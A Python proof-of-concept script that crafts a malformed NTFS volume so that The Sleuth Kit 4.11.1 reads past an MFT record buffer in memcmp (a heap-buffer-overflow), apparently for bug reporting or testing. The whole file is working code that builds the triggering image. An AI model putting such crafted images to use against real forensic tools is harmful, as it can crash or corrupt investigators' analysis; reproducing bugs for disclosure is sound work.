#!/usr/bin/env python3
"""Makes an NTFS volume on which TSK reads past an MFT record.

    ntfs_attribute_list_overread.py OUTPUT

A file with 40 named streams gets an attribute list (ntfs-3g moves streams
into extension records). The last attribute of the extension record that
holds the list's last named $DATA entry grows to the record's end marker,
its name moves to the attribute's end and its name length becomes 0xff, so
its name runs 486 bytes past the record. The
list's first named $DATA entry takes a 510-byte name that begins with that
record's last 24 bytes (it swallows the entries its name covers). TSK
(4.11.1) compares each attribute's name in an extension record with the
names the list gave, for as many bytes as the attribute's name length
claims: here the bytes match up to the record's end, and memcmp reads on
past the 1,024-byte buffer (ASan: heap-buffer-overflow in the memcmp called
under ntfs_dir_open_meta; valgrind: invalid read in bcmp).
"""
import os
import struct
import subprocess
import sys
import tempfile

SECTOR = 512
RECORD = 1024
ATTR_ATTRIBUTE_LIST = 0x20
ATTR_DATA = 0x80
ATTR_END = 0xFFFFFFFF


def unfix(record):
    usa, count = struct.unpack_from("<HH", record, 4)
    for i in range(1, count):
        record[i * SECTOR - 2:i * SECTOR] = record[usa + 2 * i:usa + 2 * i + 2]


def fix(record):
    usa, count = struct.unpack_from("<HH", record, 4)
    mark = record[usa:usa + 2]
    for i in range(1, count):
        record[usa + 2 * i:usa + 2 * i + 2] = record[i * SECTOR - 2:i * SECTOR]
        record[i * SECTOR - 2:i * SECTOR] = mark


def attributes(record):
    """(offset, type) of each attribute of a record whose fixups are undone."""
    at = struct.unpack_from("<H", record, 20)[0]
    while True:
        kind, length = struct.unpack_from("<II", record, at)
        if kind == ATTR_END:
            return
        yield at, kind
        at += length


def make_volume(path):
    with tempfile.TemporaryDirectory() as work:
        content = os.path.join(work, "content.txt")
        with open(content, "w") as f:
            f.write("hello\n")
        with open(path, "wb") as f:
            f.truncate(4 << 20)
        quiet = {"stdout": subprocess.DEVNULL, "stderr": subprocess.DEVNULL, "check": True}
        subprocess.run(["mkntfs", "-q", "-F", "-f", "-T", "-s", "512", "-c", "4096", path], **quiet)
        subprocess.run(["ntfscp", "-q", path, content, "/streams.txt"], **quiet)
        for i in range(1, 41):
            subprocess.run(["ntfscp", "-q", "-N", f"stream{i}", path, content, "/streams.txt"], **quiet)


def main():
    output = sys.argv[1]
    make_volume(output)
    image = bytearray(open(output, "rb").read())
    cluster = struct.unpack_from("<H", image, 11)[0] * image[13]
    mft = struct.unpack_from("<Q", image, 48)[0] * cluster

    def record_offset(number):
        offset = mft + number * RECORD
        assert image[offset:offset + 4] == b"FILE" and struct.unpack_from("<I", image, offset + 44)[0] == number
        return offset

    def read_record(offset):
        record = bytearray(image[offset:offset + RECORD])
        unfix(record)
        return record

    # The base record: the first user record with an attribute list
    # (non-resident, one run).
    number = 64
    while True:
        base = read_record(record_offset(number))
        lists = [at for at, kind in attributes(base) if kind == ATTR_ATTRIBUTE_LIST]
        if lists:
            break
        number += 1
    at = lists[0]
    assert base[at + 8] == 1, "the attribute list is resident"
    runs = at + struct.unpack_from("<H", base, at + 32)[0]
    header = base[runs]
    length_bytes, offset_bytes = header & 0xF, header >> 4
    lcn = int.from_bytes(base[runs + 1 + length_bytes:runs + 1 + length_bytes + offset_bytes], "little")
    size = struct.unpack_from("<Q", base, at + 48)[0]
    start = lcn * cluster
    entries = []
    entry = start
    while entry < start + size:
        entries.append(entry)
        entry += struct.unpack_from("<H", image, entry + 4)[0]
    def holder(entry):
        return struct.unpack_from("<Q", image, entry + 16)[0] & 0xFFFFFFFFFFFF

    named_data = [e for e in entries if struct.unpack_from("<I", image, e)[0] == ATTR_DATA and image[e + 6] > 0]
    first = named_data[0]
    # The last named $DATA entry outside the base record, and its extension
    # record, where it is the last attribute.
    last = [e for e in named_data if holder(e) != number][-1]
    extension = holder(last)
    offset = record_offset(extension)
    record = read_record(offset)
    at, kind = list(attributes(record))[-1]
    assert kind == ATTR_DATA and record[at + 9] > 0
    # It grows to the record's end marker, its name moves to its own end and
    # claims 255 characters.
    length = RECORD - 8 - at
    assert length >= struct.unpack_from("<I", record, at + 4)[0] + 16
    struct.pack_into("<I", record, at + 4, length)
    name = at + length - 16
    record[name:name + 16] = record[at + struct.unpack_from("<H", record, at + 10)[0]:][:16]
    struct.pack_into("<H", record, at + 10, length - 16)
    struct.pack_into("<I", record, at + length, ATTR_END)
    struct.pack_into("<I", record, 24, RECORD)
    record[at + 9] = 0xFF
    tail = bytes(record[name:RECORD])
    fix(record)
    image[offset:offset + RECORD] = record

    # The list's first named $DATA entry: a 510-byte name beginning with that tail.
    following = next(e for e in entries if e >= first + 26 + 510)
    assert following <= last
    image[first + 6] = 0xFF
    struct.pack_into("<H", image, first + 4, following - first)
    image[first + 26:first + 26 + len(tail)] = tail
    open(output, "wb").write(image)


if __name__ == "__main__":
    main()
